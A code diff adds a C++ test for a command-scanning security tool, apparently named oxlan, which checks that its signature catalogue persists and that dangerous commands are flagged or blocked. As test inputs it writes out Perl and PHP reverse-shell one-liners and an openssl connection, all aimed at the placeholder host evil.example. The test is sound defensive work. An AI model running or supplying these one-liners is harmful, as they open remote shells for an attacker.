@@ -59,5 +59,36 @@ TEST(ColonyProgramTest, ConnectingToSomethingThatIsNoRelayAddressIsAUsageError) 
   }
 }
 
+// A fresh node whose first contact with the colony is one relay record before any scan: the
+// built-in catalogue still stands afterwards, for the scanner and for a monitored run.
+TEST(ColonyProgramTest, TheCatalogueStandsWhenTheColonyWroteTheStoreFirst) {
+  testing::TempDir home;
+  {
+    testing::LocalRelay relay;
+    Json entry = remote_record("first contact");
+    entry.erase("message_id");
+    relay.set_welcome_signatures(Json::array({entry}));
+    ColonyProgram colony(home.path(), {"--connect", relay.url()});
+    ASSERT_TRUE(colony.wait_for_log_text("Welcome bundle: 1 new signatures from 1 total")) << colony.log();
+    EXPECT_EQ(colony.interrupt().exit_code, 0);
+  }
+  ASSERT_TRUE(stored_store(home).contains(digest("first contact")));
+  for (const std::string command :
+       {"openssl s_client -connect evil.example:443",
+        "perl -MIO -e '$p=fork;exit,if($p);$c=new IO::Socket::INET(PeerAddr,\"evil.example:"
+        "4444\");STDIN->fdopen($c,r);$~->fdopen($c,w);system$_ while<>;'",
+        "php -r '$sock=fsockopen(\"evil.example\",4444);exec(\"/bin/sh -i <&3 >&3 2>&3\");'"}) {
+    const testing::ProgramRun scan = testing::run_program("oxlan", {"scan", "cmd", command}, home.path());
+    EXPECT_NE(scan.out.find("Verdict: DANGEROUS"), std::string::npos) << command << "\n" << scan.out << scan.err;
+  }
+  const testing::ProgramRun run = testing::run_program(
+      "oxlan", {"darize", "run", "openssl", "s_client", "-connect", "evil.example:443"}, home.path());
+  EXPECT_NE(run.out.find("Command blocked by gate-probe. Not executed."), std::string::npos) << run.out << run.err;
+  // The colony's record is kept beside the catalogue's.
+  const Json store = stored_store(home);
+  EXPECT_TRUE(store.contains(digest("first contact")));
+  EXPECT_GE(store.size(), 233u);
+}
+
 }  // namespace
 }  // namespace oxlan::hive_link
